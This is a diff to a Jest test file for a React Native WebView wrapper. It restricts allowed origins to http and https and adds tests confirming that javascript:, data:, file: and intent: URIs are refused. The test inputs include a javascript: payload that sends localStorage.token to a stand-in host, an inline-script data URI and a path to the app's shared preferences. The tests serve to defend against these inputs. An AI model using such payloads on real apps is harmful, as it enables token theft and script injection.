@@ -77,7 +77,7 @@ describe('AppWebView (native)', () => {
       javaScriptCanOpenWindowsAutomatically: true,
       setSupportMultipleWindows: true,
       mediaPlaybackRequiresUserAction: false,
-      originWhitelist: ['*'],
+      originWhitelist: ['http://*', 'https://*'],
     });
     expect(native.onMessage).toBeUndefined();
 
@@ -86,5 +86,36 @@ describe('AppWebView (native)', () => {
     const commands = native.commands as Record<string, jest.Mock>;
     expect(commands.injectJavaScript).toHaveBeenCalledWith('document.title');
     expect(commands.reload).toHaveBeenCalledTimes(1);
+  });
+
+  it.each([
+    ['javascript:fetch("//x.example/?t="+localStorage.token)', 'net::ERR_UNKNOWN_URL_SCHEME'],
+    ['JavaScript:alert(1)', 'net::ERR_UNKNOWN_URL_SCHEME'],
+    ['data:text/html,<script>alert(1)</script>', 'net::ERR_UNKNOWN_URL_SCHEME'],
+    ['file:///data/data/app/shared_prefs.xml', 'net::ERR_UNKNOWN_URL_SCHEME'],
+    ['intent://scan/#Intent;scheme=zxing;end', 'net::ERR_UNKNOWN_URL_SCHEME'],
+    ['www.example.com/game', 'net::ERR_INVALID_URL'],
+    ['https://', 'net::ERR_INVALID_URL'],
+  ])('loads nothing for %s and reports it as the page failing to load', (uri, description) => {
+    const events: string[] = [];
+    render(
+      <AppWebView
+        testID="view"
+        source={{ uri }}
+        onPageStarted={(url) => events.push(`start ${url}`)}
+        onLoadError={(e) => events.push(`error ${e.description} main=${String(e.isForMainFrame)}`)}
+        onPageFinished={(url) => events.push(`finish ${url}`)}
+      />,
+    );
+
+    expect(events).toEqual([`start ${uri}`, `error ${description} main=true`, `finish ${uri}`]);
+    expect((screen.getByTestId('view') as unknown as { props: Record<string, unknown> }).props.source).toBeUndefined();
+  });
+
+  it.each(['https://games.example.com/play?key=1', 'HTTP://games.example.com/', 'about:blank'])('loads %s', (uri) => {
+    const onLoadError = jest.fn();
+    const { native } = renderView({ source: { uri }, onLoadError });
+    expect(native.source).toEqual({ uri });
+    expect(onLoadError).not.toHaveBeenCalled();
   });
 });
